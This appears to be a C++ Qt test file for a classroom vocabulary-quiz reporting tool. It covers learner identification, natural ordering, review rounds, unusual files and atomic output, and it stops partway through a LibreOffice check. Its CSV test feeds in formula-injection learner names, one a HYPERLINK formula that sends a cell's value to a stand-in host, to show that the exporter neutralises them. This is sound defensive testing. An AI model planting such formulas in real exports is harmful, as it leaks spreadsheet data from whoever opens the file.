// `class` and `progress` on the records a class really hands in: learners in folders of their
// own or typing one name in several forms, tests numbered past 9, names and titles that a
// spreadsheet would run, record folders holding pipes and devices, outputs that collide or
// cannot be written. The CSV is read back by Python's csv module and by LibreOffice; the page
// is printed by headless Chromium and the PDF read back.

#include "wordsrun.h"

#include "Class.h"
#include "NaturalOrder.h"
#include "RecordFile.h"
#include "ReviewSchedule.h"
#include "testfiles.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSet>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <sys/stat.h>

namespace {
// A record as the result window saves it: log lines, then the summary line stamped after them.
QByteArray RecordBytes(const QString &name, int percent, const QString &title, const QStringList &missed = {})
{
    QByteArray bytes;
    for (const QString &pair : missed)
        bytes += QByteArray(WrongMark) + UnicodeToSjis(pair) + "\r\n";
    // The date is the same in every record made here. Two files with one name and one title
    // therefore always fall on the same day, which is what sets off the "two learners?" check.
    return bytes +
           ComposeSummaryLine(UnicodeToSjis(name), QByteArray::number(percent), "10", "2026/12/01",
                              UnicodeToSjis(title)) +
           "\r\n";
}

// A review round as the quiz keeps it, nameless, or as a learner stamped it after a review file:
// its answers, then its summary line titled after the day and the lesson.
QByteArray ReviewRound(const QString &name, int percent, const QString &day, const QString &lesson,
                       const QByteArray &answers = "\x81\x9b dog / \x8c\xa2\r\n")
{
    // The day comes in ISO form and is used twice: as the stamp of the summary line and, as a
    // date, in the title that ReviewTitle builds.
    const QDate date = QDate::fromString(day, Qt::ISODate);
    return answers +
           ComposeSummaryLine(UnicodeToSjis(name), QByteArray::number(percent), "3", day.toLatin1(),
                              ReviewTitle(date, UnicodeToSjis(lesson))) +
           "\r\n";
}

void Write(const QString &path, const QByteArray &bytes)
{
    // Missing parent folders are made first, so a test can name a learner's folder and the file in
    // one path. A folder that already exists is no error.
    QDir().mkpath(QFileInfo(path).path());
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    // The file is closed when the function returns, so its bytes are on disk before the program
    // under test is started.
    file.write(bytes);
}

// The rows of the results table of a written page: the learner, then one cell per test.
QList<QStringList> ResultRows(const QString &page)
{
    // Works on a saved file, either the page as `class` wrote it or the browser's version of it,
    // so both can be held against the same expected rows.
    const QString html = QString::fromUtf8(ReadBytes(page));
    const qsizetype start = html.indexOf(QLatin1String("<table id=\"results\">"));
    const QString table = html.mid(start, html.indexOf(QLatin1String("</table>"), start) - start);
    // The dot does not match a line break, so each row has to be on a single line to be found.
    static const QRegularExpression row(QStringLiteral("<tr>(.*?)</tr>"));
    static const QRegularExpression cell(QStringLiteral("<t[hd][^>]*>(.*?)</t[hd]>"));
    static const QRegularExpression tag(QStringLiteral("<[^>]*>"));
    QList<QStringList> rows;
    for (const auto &r : row.globalMatch(table)) {
        QStringList cells;
        // Tags are dropped and runs of spaces squeezed, so a cell with extra markup reads as plain
        // text. Entities are left as they are: no row compared in this way holds an escaped
        // character.
        for (const auto &c : cell.globalMatch(r.captured(1)))
            cells.append(QString(c.captured(1)).remove(tag).simplified());
        rows.append(cells);
    }
    return rows;
}

// Runs a helper program to its end and returns what it printed. A program that cannot be started
// gives the same "(timed out)" text as one that runs too long, so callers check first or fail on
// the content.
QString Output(const QString &program, const QStringList &arguments, int timeout = 120000)
{
    QProcess process;
    process.start(program, arguments);
    if (!process.waitForFinished(timeout)) {
        process.kill();
        process.waitForFinished();
        return QStringLiteral("(timed out)");
    }
    // Standard error follows standard output. That does no harm to a dumped page, where the table
    // is cut out by its tags, but anything printed after JSON would stop it from parsing.
    return QString::fromUtf8(process.readAllStandardOutput() + process.readAllStandardError());
}
} // namespace

// initTestCase builds the record folders once and the tests only read them. init runs before every
// test and every data row, goes back to m_dir and clears the pages and CSV files, so no row sees
// the output of the one before.
class TestClassInput : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void commandLines_data();
    void commandLines();
    void bothOrNeitherOnAFullDisk_data();
    void bothOrNeitherOnAFullDisk();
    void learnersToldApart_data();
    void learnersToldApart();
    void reviewRoundsUnderTheirLesson_data();
    void reviewRoundsUnderTheirLesson();
    void naturalOrder_data();
    void naturalOrder();
    void csvReadBySpreadsheets();
    void printedWithFourteenTests();

private:
    // Holds the record folders and is also the current folder of the runs, so the messages can be
    // compared with short relative paths.
    QTemporaryDir m_dir;
};

// records/: one learner's folder each for two pupils who both typed 佐藤; look/: one pupil
// who typed 佐藤健 three ways; odd/: a good record beside a pipe, a device, a link to nothing
// and a record claiming an impossible percent.
void TestClassInput::initTestCase()
{
    QVERIFY(m_dir.isValid());
    const QString root = m_dir.path();
    // The typed name and the file name are the same in both folders and only the folder differs,
    // so the folder is all that can tell these two pupils apart.
    Write(root + QStringLiteral("/records/1組-01/sato.rec"),
          RecordBytes(QStringLiteral("佐藤"), 90, QStringLiteral("Unit 10")));
    Write(root + QStringLiteral("/records/1組-02/sato.rec"),
          RecordBytes(QStringLiteral("佐藤"), 40, QStringLiteral("Unit 2")));
    Write(root + QStringLiteral("/look/a.rec"),
          RecordBytes(QStringLiteral("佐藤健"), 50, QStringLiteral("第10課")));
    // The three forms have no space, an ordinary space and a full-width space. This file and the
    // next also share a test and a day, so the pupil must be both joined into one learner and
    // questioned as two.
    Write(root + QStringLiteral("/look/b.rec"),
          RecordBytes(QStringLiteral("佐藤 健"), 60, QStringLiteral("第2課")));
    Write(root + QStringLiteral("/look/c.rec"),
          RecordBytes(QStringLiteral("佐藤　健"), 70, QStringLiteral("第2課")));
    Write(root + QStringLiteral("/odd/good.rec"),
          RecordBytes(QStringLiteral("Ken"), 80, QStringLiteral("Animals")));
    // The number still fits in an int, so the line is turned down for being above 100 percent and
    // not because it cannot be read.
    Write(root + QStringLiteral("/odd/boast.rec"),
          RecordBytes(QStringLiteral("Mio"), 999999999, QStringLiteral("Animals")));
    // Letter case and width: one learner; Mio in two files: only counted.
    Write(root + QStringLiteral("/cased/1.rec"),
          RecordBytes(QStringLiteral("Tanaka Ren"), 50, QStringLiteral("Unit 1")));
    // Full-width capitals and a full-width space must still lead to the learner of 1.rec.
    Write(root + QStringLiteral("/cased/2.rec"),
          RecordBytes(QStringLiteral("ＴＡＮＡＫＡ　Ｒｅｎ"), 60, QStringLiteral("Unit 2")));
    // The two files of this learner hold different tests, so nothing suggests two people and the
    // program only counts the case.
    Write(root + QStringLiteral("/cased/3.rec"),
          RecordBytes(QStringLiteral("Mio"), 70, QStringLiteral("Unit 1")));
    Write(root + QStringLiteral("/cased/4.rec"),
          RecordBytes(QStringLiteral("mio"), 80, QStringLiteral("Unit 2")));
    // Two children who typed 佐藤 sat Unit 1 on one day, each saving a file of their own.
    Write(root + QStringLiteral("/twins/a.rec"),
          RecordBytes(QStringLiteral("佐藤"), 60, QStringLiteral("Unit 1")));
    // Same name, test and day as in a.rec but another file: the one sign in a flat folder that two
    // children may share a name.
    Write(root + QStringLiteral("/twins/b.rec"),
          RecordBytes(QStringLiteral("佐藤"), 80, QStringLiteral("Unit 1")));
    Write(root + QStringLiteral("/twins/c.rec"),
          RecordBytes(QStringLiteral("Ken"), 70, QStringLiteral("Unit 1")));
    // Reviews of Unit 1 on three days. By folder: the quiz's own nameless record in hana/.
    const QByteArray mornings =
        ReviewRound(QString(), 80, QStringLiteral("2026-12-01"), QStringLiteral("Unit 1")) +
        ReviewRound(QString(), 50, QStringLiteral("2026-12-03"), QStringLiteral("Unit 1"),
                    QByteArray(WrongMark) + "cat / \x94\x4c\r\n") +
        ReviewRound(QString(), 100, QStringLiteral("2026-12-04"), QStringLiteral("Unit 1"));
    // No line in this record names anyone. It belongs to the learner because of the folder it lies
    // in.
    Write(root + QStringLiteral("/reviewed/hana/lesson1.rec"), mornings);
    Write(root + QStringLiteral("/reviewed/hana/unit1.rec"),
          RecordBytes(QStringLiteral("Hana"), 60, QStringLiteral("Unit 1")));
    Write(root + QStringLiteral("/reviewed/ken/unit1.rec"),
          RecordBytes(QStringLiteral("Ken"), 70, QStringLiteral("Unit 1")));
    // Flat: the nameless mornings in a record whose other line names Hana are hers (the first on
    // the day of her Unit 1 in another file: no sign of two pupils); a record of nameless mornings
    // alone is no one's, whatever its file is called.
    Write(root + QStringLiteral("/reviewed-flat/hana-1.rec"),
          RecordBytes(QStringLiteral("Hana"), 60, QStringLiteral("Unit 1")));
    // The line stamped NAME must count as Hana's as well: with its 30 and her 90 the expected cell
    // for Unit 2 is "90% best 90%, 2 rounds".
    Write(root + QStringLiteral("/reviewed-flat/hana-review.rec"),
          mornings + RecordBytes(QStringLiteral("NAME"), 30, QStringLiteral("Unit 2")) +
              RecordBytes(QStringLiteral("Hana"), 90, QStringLiteral("Unit 2")));
    Write(root + QStringLiteral("/reviewed-flat/ken.rec"),
          RecordBytes(QStringLiteral("Ken"), 70, QStringLiteral("Unit 1")));
    Write(root + QStringLiteral("/reviewed-flat/lesson1.rec"),
          ReviewRound(QString(), 40, QStringLiteral("2026-12-02"), QStringLiteral("Unit 1")) +
              ReviewRound(QString(), 90, QStringLiteral("2026-12-03"), QStringLiteral("Unit 1")));
    // Opening a pipe that has no writer would wait without end, and /dev/zero never runs out, so a
    // program that simply read everything in the folder would hang here. The third entry is a link
    // whose target does not exist.
    QVERIFY(::mkfifo(QFile::encodeName(root + QStringLiteral("/odd/pipe.rec")).constData(), 0644) == 0);
    QVERIFY(QFile::link(QStringLiteral("/dev/zero"), root + QStringLiteral("/odd/zero.rec")));
    QVERIFY(QFile::link(root + QStringLiteral("/nowhere"), root + QStringLiteral("/odd/gone.rec")));
    // A link back to the root folder gives every file a second path: r.html and linked/r.html are
    // the same file. The rows about colliding outputs depend on it.
    QVERIFY(QFile::link(root, root + QStringLiteral("/linked")));
}

void TestClassInput::init()
{
    // Set again before each row because the commands name records and outputs relative to this
    // folder.
    QVERIFY(QDir::setCurrent(m_dir.path()));
    // rendered.html, written by one of the tests, goes too. Without this a page left by an earlier
    // row would show up in the list of written files.
    for (const QString &name :
         QDir().entryList({QStringLiteral("*.html"), QStringLiteral("*.csv")}, QDir::Files))
        QVERIFY(QFile::remove(name));
}

void TestClassInput::commandLines_data()
{
    // `written` lists the pages and CSV files that must be in the folder after the run; an empty
    // list means the command may leave none.
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("status");
    QTest::addColumn<QString>("err");
    QTest::addColumn<QStringList>("written");

    const QString html = QStringLiteral("r.html");
    QTest::newRow("a missing record is not found")
        << QStringList{QStringLiteral("class"), QStringLiteral("none.rec"), QStringLiteral("-o"), html} << 2
        << "pelmar-words class: none.rec: not found\n"
        << QStringList();
    // The page could be written and only the CSV cannot. The folder must be checked before either
    // is started, or r.html would be left behind alone.
    QTest::newRow("a CSV in a missing folder: neither file written")
        << QStringList{QStringLiteral("class"), QStringLiteral("look"),
                       QStringLiteral("-o"),    html,
                       QStringLiteral("--csv"), QStringLiteral("/nonexistent/x.csv")}
        << 2
        << "pelmar-words class: /nonexistent/x.csv: the folder /nonexistent is not there; create it or "
           "write elsewhere\n"
        << QStringList();
    // Neither file exists yet at this point, so comparing existing files would find nothing. The
    // paths have to be resolved through the linked folder to be seen as one.
    QTest::newRow("the CSV and the report one file through a linked folder")
        << QStringList{QStringLiteral("class"), QStringLiteral("look"),         QStringLiteral("-o"), html,
                       QStringLiteral("--csv"), QStringLiteral("linked/r.html")}
        << 2 << "pelmar-words class: --csv linked/r.html: the report is written there; choose another file\n"
        << QStringList();
    // Even --force must not let an output replace a record that the same command reads.
    QTest::newRow("the CSV over an input through a linked folder")
        << QStringList{QStringLiteral("class"),  QStringLiteral("look"),
                       QStringLiteral("-o"),     html,
                       QStringLiteral("--csv"),  QStringLiteral("linked/look/a.rec"),
                       QStringLiteral("--force")}
        << 2 << "pelmar-words class: linked/look/a.rec is an input; choose another file for -o\n"
        << QStringList();
    // One good record is enough for a report, so the status is 0 and the page is written. Each
    // entry left out is named with its reason, and the impossible percent costs only its own line.
    QTest::newRow("pipes, devices and links to nothing in a class folder are left out by name")
        << QStringList{QStringLiteral("class"), QStringLiteral("odd"), QStringLiteral("-o"), html} << 0
        << "odd/gone.rec: left out: a link to a file that is not there\n"
           "odd/pipe.rec: left out: a named pipe\n"
           "odd/zero.rec: left out: a device\n"
           "odd/boast.rec:1: 999999999% is more than 100%; this line is left out: Mio  999999999%  10  "
           "2026/12/01 Animals\n"
        << QStringList{html};
    // `progress` prints its result and writes no file, hence the empty list.
    QTest::newRow("progress takes a folder")
        << QStringList{QStringLiteral("progress"), QStringLiteral("look")} << 0 << QString() << QStringList();
    QTest::newRow("progress: a missing record is not found")
        << QStringList{QStringLiteral("progress"), QStringLiteral("none.rec")} << 2
        << "pelmar-words progress: none.rec: not found\n"
        << QStringList();
    // Here the refused line is the only one in the record, so nothing remains to show and the
    // status is 2, unlike the class folder above where another record was usable.
    QTest::newRow("progress: an impossible percent alone")
        << QStringList{QStringLiteral("progress"), QStringLiteral("odd/boast.rec")} << 2
        << "odd/boast.rec:1: 999999999% is more than 100%; this line is left out: Mio  999999999%  10  "
           "2026/12/01 Animals\nno summary lines (written with 書込み) in odd/boast.rec\n"
        << QStringList();
    // The same pipe that is passed over in a folder is an error when it is asked for by name.
    QTest::newRow("progress: a pipe named on the command line")
        << QStringList{QStringLiteral("progress"), QStringLiteral("odd/pipe.rec")} << 2
        << "pelmar-words progress: odd/pipe.rec cannot be opened for reading: a named pipe\n"
        << QStringList();
}

void TestClassInput::commandLines()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, status);
    QFETCH(QString, err);
    QFETCH(QStringList, written);

    const Run run = Words(arguments);
    // The message is compared before the status, so a failing row shows what the program said and
    // not merely two different numbers.
    QCOMPARE(run.err, err);
    QCOMPARE(run.status, status);
    // The whole folder is listed instead of looking for r.html, so a page or CSV under an
    // unexpected name fails the row too.
    QCOMPARE(QDir().entryList({QStringLiteral("*.html"), QStringLiteral("*.csv")}, QDir::Files), written);
}

void TestClassInput::bothOrNeitherOnAFullDisk_data()
{
    // The two rows differ in what "as it was" means: no page at all, or the earlier page with its
    // old content.
    QTest::addColumn<bool>("overOldReport");
    QTest::newRow("a new report taken back") << false;
    QTest::newRow("an old report put back") << true;
}

// The page is written, then the CSV finds the disk full: the page is put back as it was.
void TestClassInput::bothOrNeitherOnAFullDisk()
{
    QFETCH(bool, overOldReport);

    QTemporaryDir dir;
    const QString disk = dir.filePath(QStringLiteral("disk"));
    QVERIFY(QDir().mkdir(disk));
    // A file system of 64 KB in memory can be filled at once without touching the real disk.
    // Mounting needs root, so elsewhere the test is skipped.
    if (QProcess::execute(QStringLiteral("mount"),
                          {QStringLiteral("-t"), QStringLiteral("tmpfs"), QStringLiteral("-o"),
                           QStringLiteral("size=64k"), QStringLiteral("tmpfs"), disk}) != 0)
        QSKIP("a tmpfs cannot be mounted here (the test must run as root): the full disk is not checked");
    // Declared after `dir`, so it runs first: the disk is unmounted before the temporary folder is
    // removed, also when a check fails and the method returns early.
    const auto unmount = qScopeGuard([&disk] { QProcess::execute(QStringLiteral("umount"), {disk}); });
    {
        // The file is unbuffered so that each write reaches the disk and reports the failure at
        // once. Blocks of 512 bytes fill most of the space and single bytes take the rest, leaving
        // no room for even a small CSV. The braces close the file before the program runs.
        QFile filler(disk + QStringLiteral("/filler"));
        QVERIFY(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
        while (filler.write(QByteArray(512, 'x')) > 0) {
        }
        while (filler.write("x", 1) > 0) {
        }
    }
    // The page lies outside the small disk and can be written, while the CSV lies on it and
    // cannot. Both in one place would fail at the page and never reach the case meant here.
    const QString page = dir.filePath(QStringLiteral("r.html"));
    if (overOldReport)
        Write(page, "the old report");
    const QString csv = disk + QStringLiteral("/r.csv");
    const Run run = Words({QStringLiteral("class"), QStringLiteral("look"), QStringLiteral("-o"), page,
                           QStringLiteral("--csv"), csv, QStringLiteral("--force")});
    QCOMPARE(run.status, 2);
    QCOMPARE(run.err, QStringLiteral("pelmar-words class: %1 cannot be written (No space left on device); "
                                     "nothing was changed\n")
                          .arg(csv));
    // No "wrote" line may appear, since the page that was written has been taken back.
    QCOMPARE(run.out, QString());
    QCOMPARE(QFile::exists(page), overOldReport);
    // Existing is not enough: the old page must have its old bytes, not those of the new report.
    if (overOldReport)
        QCOMPARE(ReadBytes(page), QByteArray("the old report"));
    // A file that was created but could not be filled must not stay behind as an empty CSV.
    QVERIFY(!QFile::exists(csv));
}

void TestClassInput::learnersToldApart_data()
{
    // `rows` is the results table with its header row, and `checks` holds the remarks printed
    // after the first line of output, in order.
    QTest::addColumn<QString>("input");
    QTest::addColumn<QList<QStringList>>("rows");
    QTest::addColumn<QStringList>("checks");

    // The learners carry the names of their folders, as the typed name would be the same twice.
    // The columns also show the order by number, with Unit 2 before Unit 10.
    QTest::newRow("two pupils who both typed 佐藤, each in a folder of their own")
        << QStringLiteral("records")
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("Unit 2"),
                               QStringLiteral("Unit 10")},
                              {QStringLiteral("1組-01"), QStringLiteral("-"),
                               QStringLiteral("90% best 90%, 1 round")},
                              {QStringLiteral("1組-02"), QStringLiteral("40% best 40%, 1 round"),
                               QStringLiteral("-")}}
        << QStringList{QStringLiteral("check: “佐藤” was typed in the records of 2 folders (records/1組-01, "
                                      "records/1組-02); each folder counted as its own learner")};
    // Both rounds of 第2課 have the same date, so the later file decides the latest percent: 60 from
    // b.rec, then 70 from c.rec. The name shown is the form typed in a.rec.
    QTest::newRow("one pupil who typed 佐藤健 with and without spaces")
        << QStringLiteral("look")
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("第2課"), QStringLiteral("第10課")},
                              {QStringLiteral("佐藤健"), QStringLiteral("70% best 70%, 2 rounds"),
                               QStringLiteral("50% best 50%, 1 round")}}
        << QStringList{
               QStringLiteral(
                   "check: “佐藤健”: two learners? 第2課 on 2026-12-01 in 2 record files (look/b.rec, "
                   "look/c.rec); counted as one learner: if they are two, give each a folder of "
                   "their own"),
               QStringLiteral("check: 佐藤健: typed as “佐藤健”, “佐藤 健”, “佐藤　健”; counted as one "
                              "learner")};
    // The form met first becomes the learner's name. As no test was sat twice on one day, the last
    // remark gives only the number of learners with several files.
    QTest::newRow("one pupil in letter cases and widths, another in two files")
        << QStringLiteral("cased")
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("Unit 1"), QStringLiteral("Unit 2")},
                              {QStringLiteral("Tanaka Ren"), QStringLiteral("50% best 50%, 1 round"),
                               QStringLiteral("60% best 60%, 1 round")},
                              {QStringLiteral("Mio"), QStringLiteral("70% best 70%, 1 round"),
                               QStringLiteral("80% best 80%, 1 round")}}
        << QStringList{
               QStringLiteral("check: Tanaka Ren: typed as “Tanaka Ren”, “ＴＡＮＡＫＡ　Ｒｅｎ”; counted as "
                              "one learner"),
               QStringLiteral("check: Mio: typed as “Mio”, “mio”; counted as one learner"),
               QStringLiteral("check: 2 learners each in several record files, with no two rounds of a "
                              "test on one day from different files; each counted as one")};
    // The doubt is only reported. The rounds of 60 and 80 still count as one learner's, which
    // gives "80% best 80%, 2 rounds".
    QTest::newRow("two children who typed 佐藤 in one flat folder")
        << QStringLiteral("twins")
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("Unit 1")},
                              {QStringLiteral("佐藤"), QStringLiteral("80% best 80%, 2 rounds")},
                              {QStringLiteral("Ken"), QStringLiteral("70% best 70%, 1 round")}}
        << QStringList{
               QStringLiteral("check: “佐藤”: two learners? Unit 1 on 2026-12-01 in 2 record files "
                              "(twins/a.rec, twins/b.rec); counted as one learner: if they are two, give "
                              "each a folder of their own")};
}

void TestClassInput::learnersToldApart()
{
    QFETCH(QString, input);
    QFETCH(QList<QStringList>, rows);
    QFETCH(QStringList, checks);

    // Without --force, which works because init has removed the r.html of the row before.
    const Run run = Words({QStringLiteral("class"), input, QStringLiteral("-o"), QStringLiteral("r.html")});
    QCOMPARE(run.err, QString());
    QCOMPARE(run.status, 0);
    // The first line tells what was written; everything after it must be the remarks and nothing
    // else.
    QCOMPARE(run.out.split(u'\n', Qt::SkipEmptyParts).mid(1), checks);
    QCOMPARE(ResultRows(QStringLiteral("r.html")), rows);
    const QString page = QString::fromUtf8(ReadBytes(QStringLiteral("r.html")));
    // The page repeats each remark as a list item without its first seven characters, "check: ". A
    // teacher who sees only the page must get the same warnings.
    for (const QString &check : checks)
        QVERIFY2(page.contains(QStringLiteral("<li>%1</li>").arg(check.mid(7).toHtmlEscaped())),
                 qPrintable(check));
}

void TestClassInput::reviewRoundsUnderTheirLesson_data()
{
    // `csv` lists the lines of the table without the byte order mark and the line ends.
    QTest::addColumn<QString>("input");
    QTest::addColumn<QString>("out");
    QTest::addColumn<QString>("err");
    QTest::addColumn<QList<QStringList>>("rows");
    QTest::addColumn<QStringList>("csv");

    // Of the reviews of 80, 50 and 100 percent only the count and the last appear in the cell, and
    // the 60 of the whole test stays both latest and best. Ken's two review cells are empty.
    QTest::newRow("the quiz's nameless record in the learner's folder")
        << QStringLiteral("reviewed")
        << QStringLiteral("wrote r.html: 2 learners, 1 tests, review rounds under 1 of them, 2026-12-01 to "
                          "2026-12-04\nwrote r.csv\n")
        << QString()
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("Unit 1")},
                              {QStringLiteral("hana"),
                               QStringLiteral("60% best 60%, 1 round review: 3 rounds, latest 100%")},
                              {QStringLiteral("ken"), QStringLiteral("70% best 70%, 1 round")}}
        << QStringList{QStringLiteral("Learner,Unit 1 latest %,Unit 1 best %,Unit 1 rounds,Unit 1 review "
                                      "rounds,Unit 1 review latest %"),
                       QStringLiteral("hana,60,60,1,3,100"), QStringLiteral("ken,70,70,1,,")};
    // Review columns are added only for a test that has review rounds, so Unit 2 has three columns
    // and Unit 1 five. After Ken's 70,70,1 come five empty cells: two for reviews and three for
    // Unit 2.
    QTest::newRow("a flat folder: the learner the record names, or no one's")
        << QStringLiteral("reviewed-flat")
        << QStringLiteral("wrote r.html: 2 learners, 2 tests, review rounds under 1 of them, 2026-12-01 to "
                          "2026-12-04\nwrote r.csv\ncheck: 1 learner in several record files, with no two "
                          "rounds of a test on one day from different files; counted as one\n")
        << QStringLiteral(
               "reviewed-flat/lesson1.rec: 2 review rounds that name no learner left out (lines 2, "
               "4): put the record in its learner's own folder\n")
        << QList<QStringList>{{QStringLiteral("Learner"), QStringLiteral("Unit 1"), QStringLiteral("Unit 2")},
                              {QStringLiteral("Hana"),
                               QStringLiteral("60% best 60%, 1 round review: 3 rounds, latest 100%"),
                               QStringLiteral("90% best 90%, 2 rounds")},
                              {QStringLiteral("Ken"), QStringLiteral("70% best 70%, 1 round"),
                               QStringLiteral("-")}}
        << QStringList{
               QStringLiteral("Learner,Unit 1 latest %,Unit 1 best %,Unit 1 rounds,Unit 1 review "
                              "rounds,Unit 1 review latest %,Unit 2 latest %,Unit 2 best %,Unit 2 rounds"),
               QStringLiteral("Hana,60,60,1,3,100,90,90,2"), QStringLiteral("Ken,70,70,1,,,,,")};
}

// Each morning of 今日の復習 is a round of its lesson that asked only the pairs due: it counts
// under the lesson, apart from the rounds of the whole test, and is its learner's.
void TestClassInput::reviewRoundsUnderTheirLesson()
{
    QFETCH(QString, input);
    QFETCH(QString, out);
    QFETCH(QString, err);
    QFETCH(QList<QStringList>, rows);
    QFETCH(QStringList, csv);

    // One run writes both files, so page and CSV are checked against the same reading of the
    // records.
    const Run run = Words({QStringLiteral("class"), input, QStringLiteral("-o"), QStringLiteral("r.html"),
                           QStringLiteral("--csv"), QStringLiteral("r.csv")});
    QCOMPARE(run.status, 0);
    QCOMPARE(run.out, out);
    QCOMPARE(run.err, err);
    QCOMPARE(ResultRows(QStringLiteral("r.html")), rows);
    // The first three bytes are the byte order mark, which would otherwise stick to the word
    // "Learner" in the first cell.
    QCOMPARE(QString::fromUtf8(ReadBytes(QStringLiteral("r.csv")).mid(3))
                 .split(QStringLiteral("\r\n"), Qt::SkipEmptyParts),
             csv);
    // Each learner's chart: the review mornings as rings off the lesson's line.
    const QString page = QString::fromUtf8(ReadBytes(QStringLiteral("r.html")));
    // White-filled marks stand for review rounds. The three mornings counted for one learner give
    // three of them; in the flat folder the two nameless rounds left out must not be drawn.
    QCOMPARE(page.count(QLatin1String("fill=\"#fff\"")), 3);

    // Everything above needs no browser, so a machine without one still checks the figures.
    if (QStandardPaths::findExecutable(QStringLiteral("chromium")).isEmpty())
        QSKIP("chromium is not installed (scripts/install-deps.sh installs it)");
    QTemporaryDir profile;
    const QString dom =
        Output(QStringLiteral("chromium"),
               {QStringLiteral("--headless"), QStringLiteral("--no-sandbox"), QStringLiteral("--disable-gpu"),
                QStringLiteral("--no-first-run"), QStringLiteral("--user-data-dir=") + profile.path(),
                QStringLiteral("--dump-dom"),
                QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("r.html"))).toString()});
    // ResultRows takes a file name, so the browser's version is saved first. It must give the same
    // rows as the raw page, which shows that the markup was not repaired into another table.
    Write(QStringLiteral("rendered.html"), dom.toUtf8());
    QCOMPARE(ResultRows(QStringLiteral("rendered.html")), rows);
}

void TestClassInput::naturalOrder_data()
{
    QTest::addColumn<QStringList>("names");
    QTest::addColumn<QStringList>("sorted");

    // Compared letter by letter, "Unit 10" would come before "Unit 2" because 1 is less than 2;
    // the digits have to be read as a number.
    QTest::newRow("Unit 2 before Unit 10")
        << QStringList{QStringLiteral("Unit 10"), QStringLiteral("Unit 2"), QStringLiteral("Unit 1")}
        << QStringList{QStringLiteral("Unit 1"), QStringLiteral("Unit 2"), QStringLiteral("Unit 10")};
    QTest::newRow("第2課 before 第10課") << QStringList{QStringLiteral("第10課"), QStringLiteral("第2課")}
                                         << QStringList{QStringLiteral("第2課"), QStringLiteral("第10課")};
    QTest::newRow("full-width digits as numbers")
        << QStringList{QStringLiteral("第１０課"), QStringLiteral("第２課")}
        << QStringList{QStringLiteral("第２課"), QStringLiteral("第１０課")};
    // 3 and 03 are the same number, so what follows them decides between the first two names. Both
    // still come before 12.
    QTest::newRow("record files by their numbers")
        << QStringList{QStringLiteral("pupil12.rec"), QStringLiteral("pupil3.rec"),
                       QStringLiteral("pupil03b.rec")}
        << QStringList{QStringLiteral("pupil3.rec"), QStringLiteral("pupil03b.rec"),
                       QStringLiteral("pupil12.rec")};
    // Names that compare as equal could otherwise come out in whatever order they went in. The
    // expected list puts the two small letters together, ahead of the capital.
    QTest::newRow("names the collator holds equal keep one order")
        << QStringList{QStringLiteral("a"), QStringLiteral("A"), QStringLiteral("a")}
        << QStringList{QStringLiteral("a"), QStringLiteral("a"), QStringLiteral("A")};
}

void TestClassInput::naturalOrder()
{
    QFETCH(QStringList, names);
    QFETCH(QStringList, sorted);
    // `names` is this row's own copy and is sorted in place.
    SortNaturally(names);
    QCOMPARE(names, sorted);
}

// Learners and titles that a spreadsheet would take for formulas arrive as text: Python's csv
// module reads back each cell as written, and LibreOffice, told to evaluate formulas, finds
// none, where the same cells without the guard are evaluated.
void TestClassInput::csvReadBySpreadsheets()
{
    // The first four begin with the characters that start a formula in a spreadsheet. The last
    // begins with a letter and must get no guard, but its comma and quotes need correct CSV
    // quoting.
    const QStringList learners{QStringLiteral("=HYPERLINK(\"http://x.invalid/?\"&A1,\"click\")"),
                               QStringLiteral("+1"), QStringLiteral("-2+3"), QStringLiteral("@SUM(1)"),
                               QStringLiteral("a,b \"c\"")};
    QTemporaryDir records;
    // The files are numbered from 0 in the order of the list, so the row of learner k is k + 1,
    // after the header.
    for (qsizetype k = 0; k < learners.size(); ++k)
        Write(records.filePath(QStringLiteral("%1.rec").arg(k)),
              RecordBytes(learners.at(k), 50, QStringLiteral("=1+1")));
    const Run run = Words({QStringLiteral("class"), records.path(), QStringLiteral("-o"),
                           QStringLiteral("r.html"), QStringLiteral("--csv"), QStringLiteral("r.csv")});
    QCOMPARE(run.err, QString());

    // utf-8-sig drops the byte order mark, and newline='' leaves the line ends to the csv module.
    // The cells come back as JSON, so commas and quotes inside them cannot be mistaken for
    // separators.
    const QString read =
        Output(QStringLiteral("python3"),
               {QStringLiteral("-c"),
                QStringLiteral("import csv,json\nprint(json.dumps(list(csv.reader(open('r.csv',"
                               "encoding='utf-8-sig',newline='')))))")});
    const QJsonArray rows = QJsonDocument::fromJson(read.toUtf8()).array();
    // If Python is missing or fails, its output is not JSON, the array is empty and the test stops
    // here.
    QCOMPARE(rows.size(), learners.size() + 1);
    // The header cell starts with the title, so a title that looks like a formula needs the guard
    // there as well.
    QCOMPARE(rows.at(0).toArray().at(1).toString(), QStringLiteral("'=1+1 latest %"));
    for (qsizetype k = 0; k < learners.size(); ++k) {
        const QString &learner = learners.at(k);
        // The guard is an apostrophe in front, expected only where the name begins with one of
        // these four characters: +1 becomes '+1, while the name starting with a stays as it was
        // typed.
        const bool formula = QStringLiteral("=+-@").contains(learner.front());
        QCOMPARE(rows.at(k + 1).toArray().at(0).toString(), formula ? QLatin1Char('\'') + learner : learner);
        // Percentages must stay bare numbers, or the spreadsheet could not calculate with them.
        QCOMPARE(rows.at(k + 1).toArray().at(1).toString(), QStringLiteral("50"));
    }

    if (QStandardPaths::findExecutable(QStringLiteral("soffice")).isEmpty())
        QSKIP("LibreOffice is not installed (scripts/install-deps.sh installs libreoffice-calc-nogui)");
    // A file with plain formulas goes through the same conversion as a control.
    QFile unguarded(QStringLiteral("unguarded.csv"));
    QVERIFY(unguarded.open(QIODevice::WriteOnly));
    unguarded.write("Learner,Test\r\n=1+1,=2+2\r\n");
    // Closed here so that the bytes are on disk before LibreOffice opens the file.
    unguarded.close();
    // With a profile of its own the conversion does not depend on a LibreOffice already open or on
    // the user's settings.
